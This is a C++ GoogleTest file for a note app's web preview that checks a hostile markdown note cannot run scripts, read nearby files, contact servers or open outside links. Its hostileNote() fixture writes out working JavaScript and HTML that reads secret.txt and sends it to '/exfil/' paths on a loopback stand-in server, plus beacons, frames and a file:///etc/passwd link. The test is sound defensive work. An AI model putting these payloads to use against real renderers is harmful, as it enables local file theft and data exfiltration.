// SPDX-License-Identifier: MIT
// A hostile note in a real preview page, headless: its scripts do not run, it reads no
// file beside it and reaches no server (a listener on the loopback address stands in
// for one), and a script cannot open a link outside. What a note rightly shows (math,
// highlighted code, its own pictures) still renders.
#include "preview/gw_view_controller.h"
#include "preview/preview_view_controller.h"

#include "editor/gw_text_storage.h"
#include "editor/orv_document_engine.h"

#include <gtest/gtest.h>

#include <QApplication>
#include <QBuffer>
#include <QDesktopServices>
#include <QElapsedTimer>
#include <QHBoxLayout>
#include <QImage>
#include <QPainter>
#include <QPlainTextEdit>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTemporaryDir>
#include <QTest>
#include <QThread>
#include <QWebEngineScript>

#include <fstream>

using Product = editor::ORVEngine::Product;

namespace {

// Tests, page callbacks and the loopback server share one thread, so a wait has to pump the event
// loop instead of blocking, and the helpers here build on that. The fixture joins storage, engine
// and preview controller to an editor and a web view in one window. A test sets its defaults,
// opens a note, waits for its text and then acts. An expected event is awaited and ends the wait
// at once; an event that must not happen can only be checked after letting time pass. The last
// test uses the real split view instead of the fixture.
template <class Condition> bool waitUntil(Condition condition, int milliseconds = 30000) {
    QElapsedTimer timer;
    timer.start();
    // The condition is tried before the clock, so one that already holds returns without
    // processing events.
    while (!condition()) {
        if (timer.elapsed() > milliseconds) return false;
        QCoreApplication::processEvents(QEventLoop::AllEvents, 10);
        // The short sleep keeps the loop from using a whole core while the browser's other
        // processes work.
        QThread::msleep(1);
    }
    return true;
}

QString joined(const QList<QUrl>& urls) {
    QStringList texts;
    for (const QUrl& url : urls)
        texts.append(url.toString());
    return texts.join(u' ');
}

void pause(int milliseconds) {
    QElapsedTimer timer;
    timer.start();
    // Events keep flowing during the pause, so a late request or click still arrives and is
    // recorded before the caller checks. It must stay below waitUntil's default of 30 seconds,
    // which would end it early.
    waitUntil([&] { return timer.elapsed() > milliseconds; });
}

// A server on the loopback address: records the path of every request and answers
// with a picture of one pixel.
class LoopbackListener : public QObject {
  public:
    LoopbackListener() {
        // Without a port the system picks a free one, so parallel test runs do not collide; base()
        // reads it back.
        server_.listen(QHostAddress::LocalHost);
        connect(&server_, &QTcpServer::newConnection, this, [this] {
            // One signal may stand for several waiting connections, so the queue is emptied each
            // time.
            while (QTcpSocket* socket = server_.nextPendingConnection()) {
                // Counted before a byte is read, so a preconnect, which sends no request and
                // leaves no path, still shows.
                ++connections;
                connect(socket, &QTcpSocket::readyRead, socket, [this, socket] {
                    // The request line "GET /remote.png HTTP/1.1" splits into three parts, of
                    // which the second is the path.
                    const QList<QByteArray> line = socket->readLine().trimmed().split(' ');
                    if (line.size() >= 2) paths.append(QString::fromLatin1(line[1]));
                    socket->readAll();
                    QImage pixel(1, 1, QImage::Format_ARGB32);
                    pixel.fill(Qt::red);
                    QByteArray png;
                    QBuffer buffer(&png);
                    buffer.open(QIODevice::WriteOnly);
                    pixel.save(&buffer, "PNG");
                    // The answer admits any origin, so a script's request that got through could
                    // also read its response and would not fail on the cross-origin rules.
                    socket->write("HTTP/1.1 200 OK\r\nContent-Type: "
                                  "image/png\r\nAccess-Control-Allow-Origin: *\r\n"
                                  "Connection: close\r\nContent-Length: " +
                                  QByteArray::number(png.size()) + "\r\n\r\n" + png);
                    // The socket closes only after the pending bytes are written, so the picture
                    // is not cut short.
                    socket->disconnectFromHost();
                });
                // Sockets belong to the server and would otherwise pile up until it is destroyed.
                connect(socket, &QTcpSocket::disconnected, socket, &QObject::deleteLater);
            }
        });
    }
    QString base() const { return QStringLiteral("http://127.0.0.1:%1").arg(server_.serverPort()); }
    QStringList paths;
    int connections = 0;

  private:
    QTcpServer server_;
};

// Stands in for the desktop's URL opener.
class Desktop : public QObject {
    Q_OBJECT
  public:
    Desktop() {
        // QDesktopServices calls the handler by its method name, which is why `open` has to be a
        // slot. A scheme must be listed to be caught; others go on to the system.
        for (const char* scheme : kSchemes)
            QDesktopServices::setUrlHandler(scheme, this, "open");
    }
    ~Desktop() override {
        // Handlers are registered for the whole process, so leaving them would make later tests
        // call a destroyed object.
        for (const char* scheme : kSchemes)
            QDesktopServices::unsetUrlHandler(scheme);
    }
    QList<QUrl> opened;
  public slots:
    void open(const QUrl& url) { opened.append(url); }

  private:
    static constexpr const char* kSchemes[] = {"https",  "http",       "file",
                                               "mailto", "x-zephnote", "ftp"};
};

class PreviewSecurityWebTest : public ::testing::Test {
  protected:
    void SetUp() override {
        ASSERT_TRUE(folder.isValid());
        // Registered defaults are only fallbacks, which a test overrides with setBool. Remote
        // content starts allowed, so a test that needs it off has to say so before opening its
        // note.
        defaults.registerDefaults({{"GWUseSyntaxHighlighting", true},
                                   {"EXT_NOTES", true},
                                   {preview::kAllowRemoteContentKey, true},
                                   {preview::kAllowNoteScriptsKey, false}});
        // The checks search for "SECRET", so this text has to keep that word.
        std::ofstream(path("secret.txt")) << "TOP SECRET";
        // The file only gives the note an address on disk; the text that is rendered comes from
        // the storage.
        std::ofstream(path("note.md")) << "x";
        // The width of 160 is what the rendering test expects as the picture's natural width.
        QImage picture(160, 60, QImage::Format_RGB32);
        picture.fill(QColor(0x2e, 0x7d, 0x32));
        QPainter(&picture).fillRect(20, 15, 120, 30, QColor(0xff, 0xd5, 0x4f));
        ASSERT_TRUE(picture.save(QString::fromStdString(path("pic.png"))));
        storage = std::make_unique<GWTextStorage>(defaults);
        engine = std::make_unique<ORVDocumentEngine>(defaults, notifications);
        controller = std::make_unique<PreviewViewController>(defaults, notifications);
        window.resize(1000, 700);
        auto* layout = new QHBoxLayout(&window);
        editorView = new QPlainTextEdit(&window);
        editorView->setDocument(storage->document());
        layout->addWidget(editorView, 1);
        layout->addWidget(controller->webView(), 1);
        controller->setORVEngine(&engine->engine());
        controller->setLinkedTextView(editorView);
    }
    void TearDown() override {
        // Balances the single startObserving call in open(), while the engine still exists; a test
        // that never opened a note has nothing to undo.
        if (observing) engine->engine().stopObserving(Product::preview);
    }
    std::string path(const char* name) const {
        return (folder.path() + u'/' + QLatin1String(name)).toStdString();
    }

    // Opens `text` as the note "note.md" of the folder, as the notebook window does.
    void open(const QString& text) {
        storage->setIsTyping(false);
        // QTextDocument counts its closing paragraph separator as a character: an empty document
        // reports 1 and one holding "abc" reports 4. Subtracting one gives the lengths 0 and 3, so
        // the whole text is replaced and the separator is left alone.
        storage->replaceCharactersInRange({0, uint64_t(storage->document()->characterCount() - 1)},
                                          text);
        // Loading is not an edit of the user's: it must not be undoable or mark the note as
        // changed.
        storage->resetUndoStack();
        storage->setClean();
        // A second open() in the same test must not start observing again, since TearDown stops it
        // once.
        if (!observing) engine->engine().startObserving(Product::preview);
        observing = true;
        engine->setConnectedTextStorage(storage.get());
        window.show();
        // The first rendering has to finish before the address changes, or its end could be taken
        // for that of the page loaded next.
        ASSERT_TRUE(waitUntil([&] { return controller->enabled() && !controller->isUpdating(); }));
        controller->setSandboxDirectory(QUrl::fromLocalFile(folder.path()));
        controller->setBaseURL(QUrl::fromLocalFile(QString::fromStdString(path("note.md"))));
        // The controller's state alone could still be that of the earlier page, so the address has
        // to have changed too.
        ASSERT_TRUE(waitUntil([&] {
            return controller->page()->url().path().endsWith("/note.md") && controller->enabled() &&
                   !controller->isUpdating();
        }));
    }
    // The application world shares the document with the page but not its script variables. What a
    // note's script stores on `window` is visible only when MainWorld is passed.
    QVariant evaluate(const QString& script, quint32 world = QWebEngineScript::ApplicationWorld) {
        QVariant answer;
        // The answer arrives later through the event loop. A separate flag is needed because a
        // script may well answer undefined, which gives an invalid QVariant.
        bool done = false;
        controller->page()->runJavaScript(script, world, [&](const QVariant& v) {
            answer = v;
            done = true;
        });
        EXPECT_TRUE(waitUntil([&] { return done; }));
        return answer;
    }
    bool bodyShows(const QString& text) {
        // The text is polled because a page that is loading may have no body yet, which the script
        // answers with an empty string.
        return waitUntil([&] {
            return evaluate("document.body ? document.body.innerText : ''")
                .toString()
                .contains(text);
        });
    }
    void settle() {
        // An edit passes through the engine before it reaches the page, so both have to be idle;
        // checking the page alone could succeed before the new HTML gets there.
        ASSERT_TRUE(
            waitUntil([&] { return !controller->isUpdating() && !engine->engine().isUpdating(); }));
    }
    // A real click of the user's at the middle of the element `selector` finds.
    void clickOn(const QString& selector) {
        // The first client rectangle is used because a link that wraps has one for each line, and
        // the middle of their common bounds may lie outside the link. A box at left 20 with width
        // 100 gives x = 70.
        const QVariantList at =
            evaluate("var r = document.querySelector('" + selector +
                     "').getClientRects()[0]; [r.left + r.width / 2, r.top + r.height / 2]")
                .toList();
        // When nothing matches the selector the script fails and the list is empty, so the test
        // stops here instead of clicking at a wrong place.
        ASSERT_EQ(at.size(), 2);
        // The web view passes input to a child widget; a click sent to the view itself would not
        // reach the page.
        QWidget* input = controller->webView()->focusProxy();
        ASSERT_NE(input, nullptr);
        // Page coordinates are used as widget coordinates, which holds while the page is at zoom
        // 1.
        QTest::mouseClick(input, Qt::LeftButton, {},
                          QPoint(int(at[0].toDouble()), int(at[1].toDouble())));
    }

    QTemporaryDir folder;
    platform::UserDefaults defaults{""};
    platform::NotificationCenter notifications;
    std::unique_ptr<GWTextStorage> storage;
    std::unique_ptr<ORVDocumentEngine> engine;
    std::unique_ptr<PreviewViewController> controller;
    QWidget window;
    QPlainTextEdit* editorView = nullptr;
    bool observing = false;
};

// Everything a note's HTML might try in order to read the notebook, reach a server or
// leave the application.
QString hostileNote(const QString& server) {
    // Each attempt has its own path on the server, so a recorded path tells which one got out, and
    // its own try block, so a blocked one does not stop the next. %1 is the server's address and
    // %2 its port, the part after the last colon, because the socket address needs another scheme.
    // The click listener turns any click in the page into a scripted click on the link "out".
    return QStringLiteral(
               "# Hostile note\n\n"
               "<script>\n"
               "window.zpRan = true;\n"
               "try { var x = new XMLHttpRequest(); x.open('GET', 'secret.txt', false); x.send();\n"
               "  window.zpRead = x.responseText; } catch (e) {}\n"
               "try { fetch('%1/exfil/xhr?' + encodeURIComponent(window.zpRead || '')); } catch "
               "(e) {}\n"
               "try { fetch('secret.txt').then(function (r) { return r.text(); }).then(function "
               "(t) {\n"
               "  window.zpRead = t; fetch('%1/exfil/fetch?' + encodeURIComponent(t)); }); } catch "
               "(e) {}\n"
               "try { new WebSocket('ws://127.0.0.1:%2/exfil/socket'); } catch (e) {}\n"
               "try { new Image().src = '%1/exfil/image'; } catch (e) {}\n"
               "document.addEventListener('click', function () { "
               "document.getElementById('out').click(); });\n"
               "</script>\n\n"
               "<iframe id=\"frame\" src=\"secret.txt\"></iframe>\n\n"
               "<iframe src=\"%1/exfil/frame\"></iframe>\n\n"
               "<img id=\"broken\" src=\"missing.png\" onerror=\"window.zpRan = true; "
               "fetch('%1/exfil/onerror')\">\n\n"
               "<link rel=\"prefetch\" href=\"%1/exfil/prefetch\">\n\n"
               "<link rel=\"preconnect\" href=\"%1\"><link rel=\"dns-prefetch\" href=\"%1\">\n\n"
               "<form action=\"%1/exfil/form\"><input name=q value=secret></form>\n\n"
               "Remote ![picture](%1/remote.png) and [an outside "
               "link](https://example.invalid/out) and "
               "<a id=\"out\" href=\"https://example.invalid/scripted\">another</a> "
               "and <a id=\"file\" href=\"file:///etc/passwd\">a file</a>.\n\n"
               "The end.\n")
        .arg(server)
        .arg(server.section(u':', -1));
}

} // namespace

TEST_F(PreviewSecurityWebTest, AHostileNoteRunsNoScriptReadsNoFileAndReachesNoServer) {
    LoopbackListener listener;
    Desktop desktop;
    // Set before the note is opened, so that its first load already runs under the closed policy.
    defaults.setBool(preview::kAllowRemoteContentKey, false);
    open(hostileNote(listener.base()));
    ASSERT_TRUE(bodyShows("The end."));
    settle();
    // A real click in the page, which the note's listener would answer with a click of
    // its own on an outside link.
    clickOn("h1");
    // The clicks and requests looked for below must not happen, so there is no event to wait for,
    // only time to give them.
    pause(500);

    // Read in the main world, where the note's scripts would have left their mark; from the
    // application world the variable would be missing even if they had run.
    EXPECT_FALSE(evaluate("window.zpRan === true", QWebEngineScript::MainWorld).toBool())
        << "the note's script ran";
    EXPECT_TRUE(evaluate("window.zpRead === undefined", QWebEngineScript::MainWorld).toBool());
    // A frame passes if its document cannot be reached, has no body, or shows a text without the
    // word; a blocked frame may end up in any of these states.
    EXPECT_TRUE(
        evaluate(
            "var f = document.getElementById('frame'); !f.contentDocument || "
            "!f.contentDocument.body || f.contentDocument.body.innerText.indexOf('SECRET') < 0")
            .toBool())
        << "the file beside the note was shown in a frame";
    EXPECT_TRUE(listener.paths.isEmpty()) << listener.paths.join(u' ').toStdString();
    // Stricter than the empty path list: the preconnect link or a socket could connect without
    // completing a request.
    EXPECT_EQ(listener.connections, 0) << "not even a connection";
    EXPECT_TRUE(desktop.opened.isEmpty()) << joined(desktop.opened).toStdString();
    // A body refresh puts the same markup in again: its handlers do not run either.
    storage->setIsTyping(true);
    // A range of length 0 inserts without removing, just before "The end", which gives the
    // "Edited. The end." awaited below.
    storage->replaceCharactersInRange({uint64_t(storage->string().indexOf("The end")), 0},
                                      "Edited. ");
    storage->setIsTyping(false);
    ASSERT_TRUE(bodyShows("Edited. The end."));
    settle();
    pause(300);
    EXPECT_FALSE(evaluate("window.zpRan === true", QWebEngineScript::MainWorld).toBool());
    EXPECT_TRUE(listener.paths.isEmpty()) << listener.paths.join(u' ').toStdString();

    // With remote content allowed, the picture is the one request that leaves.
    defaults.setBool(preview::kAllowRemoteContentKey, true);
    controller->reloadPreview();
    // Waiting for the permitted request first shows that the new setting is in force; the pause
    // after the click then gives the forbidden ones their chance.
    ASSERT_TRUE(waitUntil([&] { return listener.paths.contains("/remote.png"); }));
    settle();
    clickOn("h1");
    pause(500);
    // The comparison is exact: one request for the picture, no repeat of it and nothing beside it.
    EXPECT_EQ(listener.paths.join(u' '), "/remote.png");
    EXPECT_TRUE(desktop.opened.isEmpty()) << joined(desktop.opened).toStdString();

    // The user's own click on a link opens it outside; on a link to a file it does not.
    clickOn("a[href^=\"https://example.invalid/out\"]");
    ASSERT_TRUE(waitUntil([&] { return !desktop.opened.isEmpty(); }));
    // The joined text holds a single address, so the note's click listener did not open its own
    // link along with the user's.
    EXPECT_EQ(joined(desktop.opened), "https://example.invalid/out");
    clickOn("#file");
    pause(500);
    // The list is unchanged from before the click, so the file link was not handed to the desktop.
    EXPECT_EQ(joined(desktop.opened), "https://example.invalid/out");
}

// The user may let a note's scripts run; they still cannot read the notebook, reach a
// server or open a link.
TEST_F(PreviewSecurityWebTest, ANotesScriptsAllowedByTheUserStillCannotReadFetchOrOpenLinks) {
    LoopbackListener listener;
    Desktop desktop;
    defaults.setBool(preview::kAllowRemoteContentKey, false);
    defaults.setBool(preview::kAllowNoteScriptsKey, true);
    open(hostileNote(listener.base()));
    ASSERT_TRUE(bodyShows("The end."));
    // This shows that the scripts really run, without which the checks below would pass for the
    // wrong reason.
    ASSERT_TRUE(waitUntil([&] {
        return evaluate("window.zpRan === true", QWebEngineScript::MainWorld).toBool();
    })) << "the user allowed the note's scripts";
    settle();
    // With scripts on, the note's listener is live and answers this click with a scripted one on
    // the outside link.
    clickOn("h1");
    pause(500);
    // A refused read may leave the variable unset or holding some other text, so only the secret's
    // own word counts as a failure.
    EXPECT_TRUE(evaluate("window.zpRead === undefined || window.zpRead.indexOf('SECRET') < 0",
                         QWebEngineScript::MainWorld)
                    .toBool())
        << evaluate("String(window.zpRead)", QWebEngineScript::MainWorld).toString().toStdString();
    EXPECT_TRUE(listener.paths.isEmpty()) << listener.paths.join(u' ').toStdString();
    EXPECT_TRUE(desktop.opened.isEmpty())
        << "a script's click opened " << joined(desktop.opened).toStdString();

    // Also within the moment after a real click on the link itself.
    evaluate("document.getElementById('out').addEventListener('click', function () { "
             "setTimeout(function () { document.getElementById('out').click(); }, 50); });",
             QWebEngineScript::MainWorld);
    clickOn("#out");
    // Longer than the script's 50 milliseconds, so its delayed click has come and gone when the
    // list is read.
    pause(600);
    EXPECT_EQ(joined(desktop.opened), "https://example.invalid/scripted")
        << "the user's click only";
}

TEST_F(PreviewSecurityWebTest, MathHighlightedCodeAndTheNotesOwnPicturesStillRender) {
    LoopbackListener listener;
    // The libraries and the style sheet are chosen before open(), so the note's page is built with
    // them from the start.
    defaults.setBool("GWPreviewLinkKaTeX", true);
    defaults.setBool("GWPreviewLinkHighlight", true);
    defaults.setBool("GWIncludeCSS", true);
    controller->setCssPath(ZEPHNOTE_SOURCE_DIR "/resources/Github.css");
    open("# Still rendered\n\n"
         "The formula $\\int_0^1 x^2\\,dx = \\frac{1}{3}$ and $e^{i\\pi} + 1 = 0$.\n\n"
         "```c\nint main(void) {\n    return 0; /* done */\n}\n```\n\n"
         "A picture beside the note: ![pic](pic.png)\n");
    // The note holds two formulas, so a single typeset one is not enough.
    ASSERT_TRUE(waitUntil(
        [&] { return evaluate("document.querySelectorAll('.katex').length").toInt() >= 2; }));
    ASSERT_TRUE(waitUntil([&] {
        return evaluate("document.querySelectorAll('pre code .hljs-keyword').length").toInt() > 0;
    }));
    // The natural width is 0 until a picture has loaded, so 160 means that pic.png itself was
    // decoded and not merely that an img element exists.
    ASSERT_TRUE(waitUntil(
        [&] { return evaluate("document.querySelector('img').naturalWidth").toInt() == 160; }));
    // The font name comes from KaTeX's style sheet, so this shows that the sheet was applied and
    // not just that the script built its elements.
    EXPECT_TRUE(waitUntil([&] {
        return evaluate("getComputedStyle(document.querySelector('.katex')).fontFamily")
            .toString()
            .contains("KaTeX");
    }));
    settle();
    EXPECT_TRUE(listener.paths.isEmpty());

    const char* screenshots = std::getenv("ZEPHNOTE_SCREENSHOTS");
    // The checks above have already run by now; skipping leaves out only the saved picture. An
    // empty variable counts as unset.
    if (!screenshots || !*screenshots)
        GTEST_SKIP() << "set ZEPHNOTE_SCREENSHOTS to keep the picture";
    pause(500);
    ASSERT_TRUE(window.grab().toImage().save(QString::fromLocal8Bit(screenshots) +
                                             "/preview-secure-rendering.png"));
}

// MathJax loads its parts by itself as it typesets: all of them come from its package.
TEST_F(PreviewSecurityWebTest, MathJaxStillTypesetsUnderThePagesPolicy) {
    defaults.setBool("GWPreviewLinkMathJax", true);
    open("The formula $$\\int_0^1 x^2\\,dx = \\frac{1}{3}$$ here.\n");
    // The class name depends on which output MathJax uses, so any of the three will do.
    EXPECT_TRUE(waitUntil([&] {
        return evaluate(
                   "document.querySelectorAll('.MathJax, .MathJax_CHTML, .MathJax_SVG').length")
                   .toInt() > 0;
    })) << evaluate("document.body.innerHTML").toString().toStdString();
}

// Changing what notes may do takes effect at once: the page loads again under it.
TEST(PreviewSecuritySplitView, ThePreviewLoadsAgainWhenWhatNotesMayDoChanges) {
    platform::UserDefaults defaults{""};
    platform::NotificationCenter notifications;
    defaults.registerDefaults({{preview::kAllowNoteScriptsKey, false}, {"GWShowPreview", true}});
    GWTextStorage storage(defaults);
    storage.setIsTyping(false);
    // The storage is new and empty, so the range {0, 0} inserts the whole note.
    storage.replaceCharactersInRange({0, 0},
                                     "Scripted.\n\n<script>window.zpRan = true;</script>\n");
    auto* editorView = new QPlainTextEdit;
    editorView->setDocument(storage.document());
    GWViewController split(editorView, editorView, storage, defaults, notifications);
    split.resize(1000, 600);
    split.show();
    PreviewViewController* preview = split.previewViewController();
    const auto ran = [&] {
        QVariant answer;
        bool done = false;
        // The script's mark and the visible text are asked for together, so a page that is still
        // loading or empty answers false.
        preview->page()->runJavaScript(
            "window.zpRan === true && document.body.innerText.indexOf('Scripted.') >= 0",
            QWebEngineScript::MainWorld, [&](const QVariant& v) {
                answer = v;
                done = true;
            });
        // The result of the wait is not needed: without an answer the variant stays invalid and
        // reads as false, and a polling caller simply asks again.
        waitUntil([&] { return done; });
        return answer.toBool();
    };
    ASSERT_TRUE(waitUntil([&] { return preview->enabled() && !preview->isUpdating(); }));
    // Gives the note's script time to run before the check that it did not.
    pause(300);
    EXPECT_FALSE(ran());
    // Only the setting changes and nothing here asks for a reload, so the split view has to notice
    // it by itself. The next line then polls until the reloaded page has run the script.
    defaults.setBool(preview::kAllowNoteScriptsKey, true);
    EXPECT_TRUE(waitUntil(ran));
}

#include "preview_security_web_test.moc"
